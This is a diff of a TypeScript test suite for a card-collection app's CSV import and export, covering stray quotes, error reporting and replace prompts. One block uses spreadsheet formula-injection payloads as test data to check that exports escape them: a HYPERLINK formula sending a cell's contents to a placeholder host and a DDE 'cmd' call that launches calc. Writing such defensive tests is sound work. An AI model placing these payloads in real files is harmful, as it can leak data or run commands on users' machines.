@@ -1,6 +1,6 @@
 import { testCard } from '../testing/cards';
 import { collectionToCsv, parseCollectionCsv } from './collectionCsv';
-import { importChoice, importReport, nothingToImport } from './collectionCsvReport';
+import { importChoice, importReport, nothingToImport, replaceQuestion } from './collectionCsvReport';
 
 const cards = [
   testCard({ id: 'c1', name: 'Ember Fox', set: 'ST1', collector_number: 1 }),
@@ -79,13 +79,105 @@ describe('collection CSV', () => {
     ['blank lines', '\n\n'],
   ])('reads %s as nothing', (_label, text) => {
     const parsed = parseCollectionCsv(text, cards);
-    expect(parsed).toEqual({ owned: new Set(), foil: new Set(), counts: {}, unknown: [], badCount: [], matched: 0 });
+    expect(parsed).toEqual({
+      owned: new Set(),
+      foil: new Set(),
+      counts: {},
+      unknown: [],
+      badCount: [],
+      broken: [],
+      matched: 0,
+      rows: 0,
+      lines: 0,
+    });
   });
 
   it('keeps a foil mark of a card with no copies', () => {
     const parsed = parseCollectionCsv('id,count,foil\nc2,0,yes\n', cards);
     expect(ids(parsed.owned)).toEqual([]);
     expect(ids(parsed.foil)).toEqual(['c2']);
+  });
+});
+
+describe('a file with a stray quote', () => {
+  // 300 cards, one row per card; row 3 opens a quote it never closes.
+  const many = Array.from({ length: 300 }, (_, i) =>
+    testCard({ id: `m${i}`, name: `Card ${i}`, set: 'DWN', collector_number: i + 1 }),
+  );
+  const rowsOf = (broken: (i: number) => string) =>
+    ['set,number,name,count,foil,id', ...many.map((c, i) => broken(i) || `DWN,${i + 1},${c.name},1,no,${c.id}`)].join(
+      '\n',
+    );
+
+  it('reports the broken line and reads every row after it', () => {
+    const file = rowsOf((i) => (i === 2 ? 'DWN,3,"Astral Lancer,1,no,m2' : ''));
+    const parsed = parseCollectionCsv(file, many);
+    expect(parsed.broken).toEqual([{ line: 4, text: 'DWN,3,"Astral Lancer,1,no,m2' }]);
+    expect(parsed.matched).toBe(299);
+    expect(parsed.owned.size).toBe(299);
+    expect(parsed.owned.has('m2')).toBe(false);
+    expect(importChoice(parsed).message).toBe(
+      '299 rows matched. Line 4 could not be read: check the quotes. Add them to your collection, or replace it?',
+    );
+    expect(importReport(parsed, 1).message).toBe(
+      'Rows matched: 299\nRows unknown: 0\nRows not read: 1 (line 4)\nRows changed: 1',
+    );
+  });
+
+  it.each([
+    ['a closed quote in the middle of a cell', 'DWN,3,Astral "Lancer",1,no,m2'],
+    ['a quoted cell with text after its closing quote', 'DWN,3,"Astral" Lancer,1,no,m2'],
+  ])('reads %s or reports it, never swallowing the rows after it', (_label, row) => {
+    const parsed = parseCollectionCsv(
+      rowsOf((i) => (i === 2 ? row : '')),
+      many,
+    );
+    expect(parsed.matched + parsed.unknown.length + parsed.broken.length).toBe(300);
+    expect(parsed.matched).toBeGreaterThanOrEqual(299);
+  });
+
+  it('says so when two stray quotes join many rows into one', () => {
+    const file = rowsOf((i) => (i === 2 ? 'DWN,3,"Card 2,1,no,m2' : i === 200 ? 'DWN,201,Card 200",1,no,m200' : ''));
+    const parsed = parseCollectionCsv(file, many);
+    expect(parsed.lines).toBe(300);
+    expect(parsed.rows).toBe(102);
+    expect(importChoice(parsed).message).toContain('The file has 300 lines of cards but reads as 102 rows.');
+  });
+
+  it.each([
+    [23, 1, 'Replace your 23 cards with the 1 card in this file?'],
+    [1, 2, 'Replace your 1 card with the 2 cards in this file?'],
+    [0, 3, 'Replace your 0 cards with the 3 cards in this file?'],
+  ])('asks before replacing %i owned cards with %i', (owned, inFile, question) => {
+    const file = ['id', ...many.slice(0, inFile).map((c) => c.id)].join('\n');
+    expect(replaceQuestion(parseCollectionCsv(file, many), owned)).toEqual({
+      title: 'Replace collection',
+      message: question,
+    });
+  });
+});
+
+describe('export of names a spreadsheet would run', () => {
+  it.each([
+    ['=HYPERLINK("http://x/?"&A1,"Click")', `"'=HYPERLINK(""http://x/?""&A1,""Click"")"`],
+    ["+cmd|' /C calc'!A0", `"'+cmd|' /C calc'!A0"`],
+    ['@SUM(1+1)', `"'@SUM(1+1)"`],
+    ['-2+3', `"'-2+3"`],
+    ['\tTabbed', `"'\tTabbed"`],
+    ['\rReturn', `"'\rReturn"`],
+    ['=1\n+2', `"'=1\n+2"`],
+  ])('writes %j as text and reads it back as the name', (name, cell) => {
+    const card = testCard({ id: 'f1', name, set: 'OG', collector_number: null });
+    const csv = collectionToCsv([card], new Set(['f1']), new Set(), {});
+    expect(csv.split('\r\n')[1]).toBe(`OG,,${cell},1,no,f1`);
+    const back = parseCollectionCsv(csv.replace(',f1\r\n', ',\r\n'), [card]);
+    expect(back.matched).toBe(1);
+    expect([...back.owned]).toEqual(['f1']);
+  });
+
+  it('leaves names that start otherwise as they are', () => {
+    const card = testCard({ id: 'f2', name: "It's =fine", set: 'OG', collector_number: 3 });
+    expect(collectionToCsv([card], new Set(['f2']), new Set(), {}).split('\r\n')[1]).toBe("OG,3,It's =fine,1,no,f2");
   });
 });
 
